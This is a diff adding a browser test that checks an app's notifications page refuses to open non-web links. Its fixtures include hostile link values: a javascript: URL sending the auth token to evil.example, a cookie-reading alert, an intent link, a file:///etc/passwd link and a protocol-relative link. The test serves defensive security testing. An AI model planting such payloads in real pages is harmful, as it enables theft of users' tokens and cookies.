@@ -203,6 +203,64 @@ test('the notifications page lists the announcements; one with a link opens in a
   assert.equal(opened.url(), 'https://example.com/du-dezar/winter-sale');
 });
 
+test('a notification whose link is not a web address opens nothing when tapped', async () => {
+  const page = await browser.openApp();
+  const hostile = [
+    [
+      'Script link',
+      'javascript:fetch("https://evil.example/?t="+localStorage.getItem("auth_token"))',
+    ],
+    ['Shouted script link', ' \tJAVASCRIPT:alert(document.cookie)'],
+    ['Intent link', 'intent://x#Intent;scheme=https;package=com.evil;end'],
+    ['File link', 'file:///etc/passwd'],
+    ['Protocol-relative link', '//evil.example/steal'],
+  ];
+  const safe = ['Web link', 'https://example.com/du-dezar/winter-sale'];
+  // The backend's own answer (its CORS grant included) with these announcements in it. The
+  // app asks for the list with an empty query ("…/notifications?").
+  const notificationsUrl = `${apiUrl}/notifications`;
+  await page.route(
+    (url) => url.href.split('?')[0] === notificationsUrl,
+    async (route) => {
+      if (route.request().method() !== 'GET') return route.continue();
+      const response = await route.fetch();
+      const notifications = [...hostile, safe].map(([title, link]) => ({ title, link }));
+      await route.fulfill({ response, json: { notifications } });
+    },
+  );
+  await page
+    .context()
+    .route('https://example.com/**', (route) =>
+      route.fulfill({ contentType: 'text/html', body: '<title>outside</title>' }),
+    );
+  const opened: string[] = [];
+  page.context().on('page', (other) => opened.push(other.url()));
+  const dialogs: string[] = [];
+  page.on('dialog', (dialog) => {
+    dialogs.push(dialog.message());
+    void dialog.dismiss();
+  });
+  await signIn(page, 'ben');
+  await openFromDrawer(page, 'Notifications');
+  await expectText(page, 'Web link');
+  const appAddress = page.url();
+
+  for (const [title] of hostile) {
+    await page.getByRole('link', { name: new RegExp(`^${title}`) }).click();
+  }
+  // The web link after them still opens: the taps above reached the card.
+  const [outside] = await Promise.all([
+    page.context().waitForEvent('page'),
+    page.getByRole('link', { name: /^Web link/ }).click(),
+  ]);
+  await outside.waitForLoadState();
+  assert.equal(outside.url(), safe[1]);
+  assert.equal(opened.length, 1, `pages opened: ${opened.join(', ')}`);
+  assert.deepEqual(dialogs, []);
+  assert.equal(page.url(), appAddress);
+  await expectText(page, 'Script link');
+});
+
 /** Each of `labels` as drawn: its left edge, its height and its line height. */
 async function labelBoxes(page: Page, labels: string[]) {
   return page.evaluate((wanted) => {
